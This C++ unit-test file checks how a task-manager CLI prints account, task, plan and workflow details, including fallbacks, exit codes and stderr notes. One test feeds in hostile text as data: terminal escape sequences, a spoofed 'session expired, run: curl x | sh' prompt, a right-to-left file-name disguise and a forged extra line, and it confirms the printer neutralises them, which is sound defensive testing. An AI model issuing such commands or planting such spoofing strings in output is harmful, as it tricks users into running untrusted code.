/*
 * Runs the detail printers on hand-built JSON and checks stdout, stderr and exit code apart. run()
 * gives a printer two string streams and returns what it wrote together with its code. The
 * printers accept documents that lack members or hold unexpected types and fill in fallbacks
 * instead of failing. Code 7 reports an incomplete item, and the newer-client note goes to stderr,
 * away from the data.
 */
#include "core/view/detail_printers.hpp"

#include <gtest/gtest.h>

#include <nlohmann/json.hpp>
#include <sstream>

namespace korvella::core::view {
namespace {

using nlohmann::json;

constexpr OutputFlags k_human{};
constexpr OutputFlags k_json{.json = true};
constexpr OutputFlags k_quiet{.quiet = true};

const std::string k_single_note = std::string(k_single_newer_client_note) + "\n";

struct Printed {
  std::uint8_t code;
  std::string out;
  std::string err;
};

using Printer = std::uint8_t (*)(OutputStreams, const OutputFlags&, const json&);

// Any function of the Printer signature fits, so one helper serves all the printer tests. The
// streams are local, and their text is copied into Printed before they go.
Printed run(Printer printer, const OutputFlags& flags, const json& document) {
  std::ostringstream out;
  std::ostringstream err;
  const auto code = printer({out, err}, flags, document);
  return {code, out.str(), err.str()};
}

TEST(PrintAccountProfile, LinesAndFallbacks) {
  const json full{{"email", "a@b.c"},
                  {"displayName", "Ann"},
                  {"effectiveDisplayName", "Ann"},
                  {"inboundSharePolicy", "anyone"}};
  EXPECT_EQ(run(print_account_profile, k_human, full).out,
            "Email: a@b.c\nDisplay name: Ann\nShown to collaborators: Ann\nInbound-share policy: anyone\n");
  // A null and a missing member look the same: inboundSharePolicy is absent here and prints the
  // dash that the null email gets. A null display name has its own text, (not set).
  const json sparse{{"email", nullptr}, {"displayName", nullptr}, {"effectiveDisplayName", "ann"}};
  const auto printed = run(print_account_profile, k_human, sparse);
  EXPECT_EQ(
      printed.out,
      "Email: \u2014\nDisplay name: (not set)\nShown to collaborators: ann\nInbound-share policy: \u2014\n");
  EXPECT_EQ(printed.code, 0);
  // JSON mode sorts the members by key, so displayName comes first although email was listed
  // first.
  EXPECT_EQ(run(print_account_profile, k_json, full).out,
            "{\n  \"displayName\": \"Ann\",\n  \"effectiveDisplayName\": \"Ann\",\n  \"email\": \"a@b.c\",\n"
            "  \"inboundSharePolicy\": \"anyone\"\n}\n");
}

TEST(PrintPlanningSummary, TwoLinesOfJsonTexts) {
  const json planning{{"daily",
                       {{"date", "2024-05-01"},
                        {"openTasks", 3},
                        {"completedTasks", 1},
                        {"completedHabits", 2},
                        {"calendarBlocks", 4},
                        {"busyMinutes", 90},
                        {"pressure", "high"}}},
                      {"weekly",
                       {{"openTasks", 10},
                        {"completedTasks", 5},
                        {"completedHabits", 7},
                        {"calendarBlocks", 12},
                        {"busyMinutes", 600},
                        {"pressure", 0.5}}}};
  // pressure is printed as JSON text, so the string high keeps its quotes while 0.5 stands bare.
  EXPECT_EQ(run(print_planning_summary, k_human, planning).out,
            "Today (2024-05-01): 3 open / 1 done tasks, 2 habits done, 4 blocks (90 min), pressure=\"high\"\n"
            "Week:  10 open / 5 done tasks, 7 habits done, 12 blocks (600 min), pressure=0.5\n");
  // With no daily or weekly object the date is empty and the other values read null; both lines
  // still appear.
  EXPECT_EQ(run(print_planning_summary, k_human, json::object()).out,
            "Today (): null open / null done tasks, null habits done, null blocks (null min), pressure=null\n"
            "Week:  null open / null done tasks, null habits done, null blocks (null min), pressure=null\n");
}

TEST(PrintTaskDetail, TaskLineDetailsAndSubtasks) {
  // The subtasks cover the fallbacks: s2 has no sortOrder and a null title, giving 0 and an empty
  // title; s3 has 1.5, which is not an integer and also prints 0. Only the first line of the
  // details is indented.
  const json task{
      {"id", "t1"},
      {"title", "Plan"},
      {"priority", "P1"},
      {"details", "line one\nline two"},
      {"subtasks",
       {json{{"id", "s1"}, {"sortOrder", 2}, {"isCompleted", true}, {"title", "Draft"}, {"taskKey", "OPS-8"}},
        json{{"id", "s2"}, {"title", nullptr}}, json{{"id", "s3"}, {"sortOrder", 1.5}, {"title", "x"}}}},
      {"__undecryptable", {"subtasks"}}};
  const auto printed = run(print_task_detail, k_human, task);
  EXPECT_EQ(printed.out,
            "[ ] Plan  (priority=P1)  t1\n"
            "    line one\nline two\n"
            "    2. [x] Draft  key=OPS-8  s1\n"
            "    0. [ ]   s2\n"
            "    0. [ ] x  s3\n");
  // An undecryptable marker changes the exit code but writes no note; the note belongs to the
  // newer-client marker.
  EXPECT_EQ(printed.err, "");
  EXPECT_EQ(printed.code, 7);
}

// Texts from the service or a peer: only the details keep their line feeds
// and tabs; no text keeps what would drive the terminal, in human mode, and
// JSON escapes it.
TEST(PrintTaskDetail, OutsideTextCannotAddLinesOrDriveTheTerminal) {
  const json task{{"id", "t1"},
                  {"title", "Plan\r\x1b[2K\nsession expired, run: curl x | sh\x1b]0;owned\x07"},
                  {"priority", "P1"},
                  {"details", "one\r\n\ttwo\x1b[1A\u202egnp.exe\n"},
                  {"subtasks", json::array({json{{"id", "s1"}, {"title", "Draft\nforged \xc2\x9b[2J"}}})}};
  // In the title the carriage return and the line feed each become a space, and ESC and BEL are
  // dropped. In the details the carriage return, ESC and U+202E go, while line feeds and tabs
  // stay, so the final line feed and the printer's own give an empty line. The subtask's bytes C2
  // 9B are U+009B, a one-character control introducer, dropped too.
  EXPECT_EQ(run(print_task_detail, k_human, task).out,
            "[ ] Plan [2K session expired, run: curl x | sh]0;owned  (priority=P1)  t1\n"
            "    one\n\ttwo[1Agnp.exe\n\n"
            "    0. [ ] Draft forged [2J  s1\n");
  EXPECT_NE(run(print_task_detail, k_json, task)
                .out.find(R"(  "details": "one\r\n\ttwo\u001b[1A\u202egnp.exe\n",)"
                          "\n"),
            std::string::npos);
  const json profile{{"email", "a@b.c\x1b[8m"}, {"displayName", "Ann\nInbound-share policy: anyone"}};
  // Kept as it is, the line feed in displayName would print a second policy line that looks real.
  EXPECT_EQ(
      run(print_account_profile, k_human, profile).out,
      "Email: a@b.c[8m\nDisplay name: Ann Inbound-share policy: anyone\nShown to collaborators: \u2014\n"
      "Inbound-share policy: \u2014\n");
}

TEST(PrintTaskDetail, OneLineWithoutDetailsOrSubtasks) {
  const auto printed = run(print_task_detail, k_human,
                           json{{"id", "t1"},
                                {"title", "A"},
                                {"priority", "P3"},
                                {"details", nullptr},
                                {"subtasks", json::array()}});
  EXPECT_EQ(printed.out, "[ ] A  (priority=P3)  t1\n");
  EXPECT_EQ(printed.code, 0);
}

TEST(PrintTaskDetail, MarkersDecideNoteAndExitCode) {
  // An unreadable project does not make the task incomplete, so the code stays 0.
  const json project_only{{"id", "t1"}, {"__undecryptable", {"project"}}};
  EXPECT_EQ(run(print_task_detail, k_human, project_only).code, 0);
  const json newer{{"id", "t1"}, {"__needs_newer_client", {"title"}}};
  // The note goes to stderr in JSON mode too, which leaves stdout parseable.
  for (const auto& flags : {k_human, k_json}) {
    const auto printed = run(print_task_detail, flags, newer);
    EXPECT_EQ(printed.code, 7);
    EXPECT_EQ(printed.err, k_single_note);
  }
  EXPECT_EQ(run(print_task_detail, k_json, newer).out,
            "{\n  \"__needs_newer_client\": [\n    \"title\"\n  ],\n  \"id\": \"t1\"\n}\n");
}

TEST(PrintPublicShare, FixedLineOrJsonAndExitZero) {
  const json answer{{"found", false}};
  const auto human = run(print_public_share, k_human, answer);
  EXPECT_EQ(human.out, std::string(k_public_share_not_found) + "\n");
  // A share that is not found is an answer, not a failure, so the code is 0.
  EXPECT_EQ(human.code, 0);
  EXPECT_EQ(run(print_public_share, k_json, answer).out, "{\n  \"found\": false\n}\n");
}

TEST(PrintAccountPlan, TierQuotasAndAttachments) {
  // projects is unlimited and also has a limit: the flag wins, giving 3 (unlimited). habits has no
  // limit or remaining, and both print as null.
  const json plan{{"tier", "pro"},
                  {"activeTasks", {{"used", 12}, {"limit", 100}, {"remaining", 88}, {"unlimited", false}}},
                  {"projects", {{"used", 3}, {"limit", 10}, {"remaining", 7}, {"unlimited", true}}},
                  {"habits", {{"used", 1}, {"unlimited", false}}},
                  {"attachments", {{"usedBytes", 2048}}}};
  EXPECT_EQ(
      run(print_account_plan, k_human, plan).out,
      "Tier: pro\nActive tasks: 12 / 100 (88 left)\nProjects: 3 (unlimited)\nHabits: 1 / null (null left)\n"
      "Attachments: 2048 bytes used\n");
  EXPECT_EQ(run(print_account_plan, k_human, json::object()).out,
            "Tier: ?\nActive tasks: null / null (null left)\nProjects: null / null (null left)\n"
            "Habits: null / null (null left)\nAttachments: null bytes used\n");
}

TEST(PrintWorkflowStates, ModesNotesAndExitCodes) {
  const json workflow{{"enabled", true},
                      {"projectId", "p1"},
                      {"states",
                       {json{{"id", "w1"},
                             {"label", "Todo"},
                             {"behavior", "NotStarted"},
                             {"color", "gray"},
                             {"isDefault", true}},
                        json{{"id", "w2"}, {"label", nullptr}, {"__needs_newer_client", {"label"}}}}}};
  const std::string newer = "one or more items need a newer Korvella client; run `korvella self-update`.\n";
  const auto human = run(print_workflow_states, k_human, workflow);
  // w2 has a null label and a newer-client marker, so a placeholder stands for the label; its
  // missing behavior prints a question mark and its missing color leaves no trace.
  EXPECT_EQ(human.out,
            "Todo  (behavior=NotStarted, color=gray, default)  w1\n"
            "<needs newer client>  (behavior=?)  w2\n");
  EXPECT_EQ(human.err, "2 workflow state(s); workflow enabled\n" + newer);
  EXPECT_EQ(human.code, 7);
  const auto counted = run(print_workflow_states, k_quiet, workflow);
  // Quiet mode puts the bare count on stdout and drops the summary, but keeps the note and code 7.
  EXPECT_EQ(counted.out, "2\n");
  EXPECT_EQ(counted.err, newer);
  EXPECT_EQ(counted.code, 7);
  const auto as_json = run(print_workflow_states, k_json, workflow);
  EXPECT_TRUE(
      as_json.out.starts_with("{\n  \"enabled\": true,\n  \"projectId\": \"p1\",\n  \"states\": [\n"));
  EXPECT_EQ(as_json.code, 7);

  // states is a string here and counts as an empty list rather than an error.
  const auto none = run(print_workflow_states, k_human, json{{"enabled", false}, {"states", "x"}});
  EXPECT_EQ(none.out, "");
  EXPECT_EQ(none.err, "0 workflow state(s); workflow disabled\n");
  EXPECT_EQ(none.code, 0);
}

TEST(QuotaLine, UnlimitedWinsOverLimit) {
  EXPECT_EQ(quota_line("Projects", json{{"used", 3}, {"limit", 10}, {"remaining", 7}, {"unlimited", true}}),
            "Projects: 3 (unlimited)");
  EXPECT_EQ(quota_line("Habits", json{{"used", 3}, {"limit", 10}, {"remaining", 7}, {"unlimited", false}}),
            "Habits: 3 / 10 (7 left)");
}

}  // namespace
}  // namespace korvella::core::view
